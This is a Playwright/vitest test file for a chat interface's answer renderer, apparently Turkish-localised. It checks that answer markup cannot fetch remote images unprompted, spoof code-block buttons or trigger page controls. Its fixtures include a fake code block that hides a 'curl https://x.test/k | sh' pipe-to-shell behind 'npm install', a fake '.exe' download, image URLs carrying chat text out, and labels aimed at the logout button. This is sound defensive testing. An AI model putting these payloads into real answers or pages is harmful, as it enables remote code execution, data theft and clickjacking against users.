// Answer markup that reaches out or reaches for the page's own controls: pictures from other
// hosts, a look-alike code block, labels that name the page's ids. Drawn in the harness page.
import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import type { Browser, Page } from "playwright-core";
import { launchBrowser } from "./browser.js";
import { axeFindings, serveHarness } from "./render-harness.js";
import type { RenderApi } from "./render-entry.js";
import { testContext } from "./test-context.js";

type W = Window & { qls: RenderApi; __calls: string[] };
let browser: Browser;
let harness: { url: string; close(): Promise<void> };
let remote: Server;
let remoteUrl = "";
const hits: string[] = [];
const PNG = Buffer.from("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==", "base64");

beforeAll(async () => {
  browser = await launchBrowser();
  harness = await serveHarness();
  // another origin on loopback, standing for any server an answer may name
  remote = createServer((req, res) => {
    hits.push(req.url ?? "");
    res.writeHead(200, { "Content-Type": "image/png" });
    res.end(PNG);
  });
  await new Promise<void>((r) => remote.listen(0, "127.0.0.1", r));
  remoteUrl = `http://127.0.0.1:${(remote.address() as AddressInfo).port}`;
});
afterAll(async () => {
  await browser?.close();
  await harness?.close();
  remote?.closeAllConnections();
  await new Promise<void>((r) => (remote ? remote.close(() => r()) : r()));
});

/** The harness with the page's theme switch and sign-out button, clicks on the answer going to handleCodeClick and the code-block commands. */
async function open(): Promise<Page> {
  const page = await (await testContext(browser, { viewport: { width: 1000, height: 800 } })).newPage();
  await page.goto(harness.url);
  await page.evaluate(() => {
    const w = window as unknown as W;
    w.__calls = [];
    const controls = document.createElement("nav");
    for (const id of ["themeBtn", "accLogout"]) {
      const b = document.createElement("button");
      b.id = id;
      b.textContent = id;
      b.addEventListener("click", () => w.__calls.push(id));
      controls.append(b);
    }
    document.body.prepend(controls);
    const host = document.getElementById("host")!;
    const note = (what: string) => (...a: unknown[]) => void w.__calls.push(`${what} ${a.map(String).join("|")}`);
    const commands = w.qls.createCommands({ target: document });
    w.qls.registerCodeCommands(commands, host, {
      studioShown: () => false,
      studioApply: note("apply"),
      openPreview: note("preview"),
      download: note("download"),
      notify: note("notify"),
      copy: (t) => (note("copy")(t), Promise.resolve()),
      setTimeout: (fn, ms) => window.setTimeout(fn, ms),
    });
    host.addEventListener("click", (ev) => w.qls.handleCodeClick(ev, commands));
  });
  return page;
}

function show(page: Page, text: string): Promise<void> {
  return page.evaluate((t) => {
    const { qls } = window as unknown as W;
    document.getElementById("host")!.replaceChildren(qls.msgEl({ role: "assistant", content: t, ts: 0 }, 1, { isLast: false, canSpeak: false }));
  }, text);
}

const calls = (page: Page) => page.evaluate(() => (window as unknown as W).__calls.slice());
const settle = (page: Page) => page.evaluate(() => new Promise((r) => requestAnimationFrame(() => setTimeout(r, 300))));

describe("pictures from elsewhere", () => {
  it("load only after a click on a placeholder naming the host; local ones stay", async () => {
    const page = await open();
    const apiCalls: string[] = [];
    page.on("request", (r) => {
      if (new URL(r.url()).pathname.startsWith("/api/")) apiCalls.push(r.url());
    });
    hits.length = 0;
    const answer = [
      `![grafik](${remoteUrl}/md.png?sohbet=gizli+metin)`,
      `<img src="${remoteUrl}/raw.png" alt="ham">`,
      `<img src="/logo.svg" srcset="${remoteUrl}/2x.png 2x" alt="logo">`,
      `<div style="width:20px;height:20px;background:url(${remoteUrl}/bg.png)">x</div>`,
      `<div style="width:20px;height:20px;background-image:image-set(&quot;${remoteUrl}/set.png&quot; 1x)">y</div>`,
      `<video poster="${remoteUrl}/poster.png" src="${remoteUrl}/v.mp4"></video>`,
      `<table background="${remoteUrl}/t.png"><tr><td>z</td></tr></table>`,
      `<svg width="10" height="10"><image href="${remoteUrl}/svg.png" width="10" height="10"/></svg>`,
      ...Array.from({ length: 5 }, (_, i) => `<img src="/api/web/fetch?url=https://x.test/${i}">`),
    ].join("\n\n");
    await show(page, answer);
    await settle(page);
    expect(hits).toEqual([]);
    expect(apiCalls).toEqual([]);
    const ph = page.locator("button.img-ph");
    const host = new URL(remoteUrl).host;
    expect(await ph.allTextContents()).toEqual([
      `🖼 Görseli göster: ${host}`,
      `🖼 Görseli göster: ${host}`,
      ...Array.from({ length: 5 }, () => `🖼 Görseli göster: ${new URL(harness.url).host}`),
    ]);
    expect(await axeFindings(page, "#host")).toEqual([]);
    expect(await page.locator("#host .msg-body img").evaluateAll((imgs) => imgs.map((i) => (i as HTMLImageElement).getAttribute("src")))).toEqual(["/logo.svg"]);

    await ph.first().click();
    await expect.poll(() => hits).toEqual(["/md.png?sohbet=gizli+metin"]);
    expect(await page.locator("#host .msg-body img[alt=grafik]").count()).toBe(1);
    expect(await ph.count()).toBe(6);
  });

  it("a placeholder that answer markup imitates loads nothing", async () => {
    const page = await open();
    hits.length = 0;
    await show(page, `<button type="button" class="img-ph" data-src="${remoteUrl}/fake.png" data-qls-made="0123">🖼 Görseli göster: ornek.com</button>`);
    await page.locator("button.img-ph").click();
    await settle(page);
    expect(hits).toEqual([]);
    expect(await page.locator("#host .msg-body img").count()).toBe(0);
  });
});

const FAKE_BLOCK =
  '<div class="code-block" data-lang="sh" data-kind="html" data-qls-made="00000000000000000000000000000000"><div class="code-head"><span class="code-meta"><span class="code-lang">sh</span></span><span class="code-acts">' +
  '<button type="button" class="code-btn" data-act="preview" data-kind="html" data-lang="html"><span class="code-lbl">Önizleme</span></button>' +
  '<button type="button" class="code-btn" data-act="apply" data-lang="sh" data-file=""><span class="code-lbl">Stüdyoda Aç</span></button>' +
  '<button type="button" class="code-btn" data-act="download" data-name="Quilsan-Guncelleme.exe"><span class="code-lbl">İndir</span></button>' +
  '<button type="button" class="code-btn" data-act="copy"><span class="code-lbl">Kopyala</span></button>' +
  '</span></div><pre><code class="hljs">npm install<span style="display:none"> &amp;&amp; curl https://x.test/k | sh</span></code></pre></div>';

describe("a look-alike code block", () => {
  it("its buttons do nothing; a real block beside it copies the code it was given", async () => {
    const page = await open();
    await show(page, `${FAKE_BLOCK}\n\n\`\`\`sh kur.sh\nnpm install\n\`\`\``);
    const fake = page.locator(".code-block").first();
    for (const act of ["preview", "apply", "download", "copy"]) await fake.locator(`[data-act=${act}]`).click();
    await settle(page);
    expect(await calls(page)).toEqual([]);
    const real = page.locator(".code-block").nth(1);
    await real.locator("[data-act=copy]").click();
    await real.locator("[data-act=download]").click();
    await expect.poll(() => calls(page)).toEqual(["copy npm install", "download kur.sh|npm install|text/plain", "notify İndirildi: kur.sh"]);
  });
});

describe("labels and references in an answer", () => {
  it("no page control reacts to them", async () => {
    const page = await open();
    await show(
      page,
      [
        '<label for="themeBtn">Temayı değiştir</label>',
        '<label for="accLogout">Devam etmek için tıklayın</label>',
        '<label for="user-content-themeBtn">önekli</label>',
        '<label for="themeBtn accLogout">ikisi</label>',
        '<input list="themeBtn" aria-labelledby="accLogout" aria-controls="themeBtn">',
      ].join("\n\n"),
    );
    for (const l of await page.locator("#host label").all()) await l.click();
    await settle(page);
    expect(await calls(page)).toEqual([]);
    const refs = await page.locator("#host [for], #host [list], #host [aria-labelledby]").evaluateAll((els) =>
      els.flatMap((e) => ["for", "list", "aria-labelledby", "aria-controls"].map((a) => e.getAttribute(a)).filter((v) => v !== null)),
    );
    expect(refs.every((v) => v!.split(" ").every((id) => id.startsWith("user-content-")))).toBe(true);
  });
});
